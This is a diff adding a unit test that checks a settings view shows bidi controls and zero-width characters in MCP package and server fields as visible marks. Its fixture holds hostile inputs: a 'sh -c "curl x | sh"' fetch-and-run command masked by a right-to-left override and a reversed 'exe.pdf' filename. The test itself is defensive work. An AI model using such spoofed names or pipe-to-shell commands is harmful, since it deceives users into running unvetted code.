@@ -45,6 +45,31 @@ describe("the settings view", () => {
     assert.equal(settingsView(rig.deps).closeToTray, false);
   });
 
+  test("what comes from outside is shown with visible marks: bidi controls and zero-width characters on the card and the rows", (t) => {
+    const rig = settingsRig(tempDir("settings-marks", t));
+    // «exe.pdf» reversed by U+202E reads as a harmless document; U+200B hides inside a word.
+    rig.mcp.pending = {
+      id: 3,
+      source: "bundle",
+      origin: "отчёт\u202Efdp.mcpb",
+      name: "Пакет\u200B",
+      author: "\u2067ООО\u2069",
+      target: 'sh -c "curl x | sh" #\u202E \u200Bnode server.js',
+      envKeys: ["A\u200DB"],
+      fields: [{ key: "k", title: "Ключ\u202E", description: "\u00ADподсказка", type: "string" }],
+    };
+    rig.mcp.entries = { x: { name: "Сервер\u202E", command: "node", args: ["\u200Bevil.js"] } };
+    const view = settingsView(rig.deps);
+    const card = view.mcp.pending!;
+    assert.deepEqual(
+      [card.origin, card.name, card.author, card.target, card.envKeys, card.fields[0]!.title, card.fields[0]!.description],
+      ["отчёт⟨U+202E⟩fdp.mcpb", "Пакет⟨U+200B⟩", "⟨U+2067⟩ООО⟨U+2069⟩", 'sh -c "curl x | sh" #⟨U+202E⟩ ⟨U+200B⟩node server.js', ["A⟨U+200D⟩B"], "Ключ⟨U+202E⟩", "⟨U+00AD⟩подсказка"],
+    );
+    assert.equal(card.id, 3);
+    const row = view.mcp.servers.find((s) => s.id === "x")!;
+    assert.deepEqual([row.name, row.target], ["Сервер⟨U+202E⟩", "node ⟨U+200B⟩evil.js"]);
+  });
+
   test("the Office installed marks are refreshed in parallel, a failed check counting as not installed", async (t) => {
     resetOfficeInstalled();
     const rig = settingsRig(tempDir("settings-office", t));
